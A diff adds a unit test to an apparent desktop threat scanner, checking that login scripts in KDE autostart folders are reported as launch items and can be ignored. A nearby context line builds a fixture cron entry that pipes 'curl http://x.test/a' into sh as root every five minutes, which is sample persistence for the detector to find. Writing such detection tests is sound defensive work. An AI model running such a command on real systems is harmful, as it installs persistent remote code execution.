@@ -96,6 +96,26 @@ TEST_F(DesktopCollectorsTest, AutostartEntriesAndUnitsAreJudgedAsLaunchItems) {
     EXPECT_TRUE(kept.count(piped));
 }
 
+TEST_F(DesktopCollectorsTest, LoginScriptsAreJudgedAsLaunchItemsOfTheirOwn) {
+    const auto evil = marked(mac.inHome(".config/autostart-scripts/updater"));
+    const auto sourced = marked(mac.inHome(".config/plasma-workspace/env/proxy.sh"), 0644);  // sourced, not run
+    const auto fine = plain(mac.inHome(".config/plasma-workspace/shutdown/sync.sh"));
+    auto places = folders();
+    places.scripts = {evil, sourced, fine};
+
+    const auto found = byFile(Collectors::desktopLaunchItems(places, engine(), IgnoreList{}));
+    EXPECT_EQ(found.size(), 2u);
+    ASSERT_TRUE(found.count(evil));
+    ASSERT_TRUE(found.count(sourced));
+    EXPECT_EQ(found.at(evil).kind, ThreatFinding::Kind::launchItem);
+    EXPECT_EQ(found.at(evil).name, "updater");
+    EXPECT_FALSE(found.at(evil).admin);
+
+    IgnoreList ignore;
+    ignore.paths = {evil};
+    EXPECT_FALSE(byFile(Collectors::desktopLaunchItems(places, engine(), ignore)).count(evil));
+}
+
 TEST_F(DesktopCollectorsTest, SystemCronTablesNameTheirUserBeforeTheCommand) {
     const std::string folder = etc("cron.d");
     const auto evil = mac.file(folder + "/updater", "SHELL=/bin/sh\n*/5 * * * * root curl http://x.test/a | sh\n");
